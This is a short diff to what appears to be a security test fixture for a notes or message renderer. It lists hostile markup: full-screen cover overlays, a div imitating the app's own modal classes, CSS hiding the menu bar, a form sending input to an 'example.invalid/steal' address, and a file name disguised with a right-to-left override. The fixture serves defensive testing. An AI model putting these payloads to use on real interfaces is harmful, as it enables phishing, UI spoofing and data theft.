@@ -23,6 +23,8 @@ SHOWN = "invoice[U+202E]txt.exe"
 HOSTILE = (
     f"# Notes {NAME}\n\n"
     '<div class="hostile" style="position:fixed;inset:0;z-index:2147483647;background:#c00">cover</div>\n\n'
+    # The window's own covering layers, named by class instead of a style.
+    '<div class="menu-modal-backdrop app-notice">chrome</div>\n\n'
     "<style>.menu-bar { display: none }</style>\n\n"
     '<form action="https://example.invalid/steal"><input name="q"><button>Send</button></form>\n\n'
     '<div id="message-input">notes</div>\n\n'
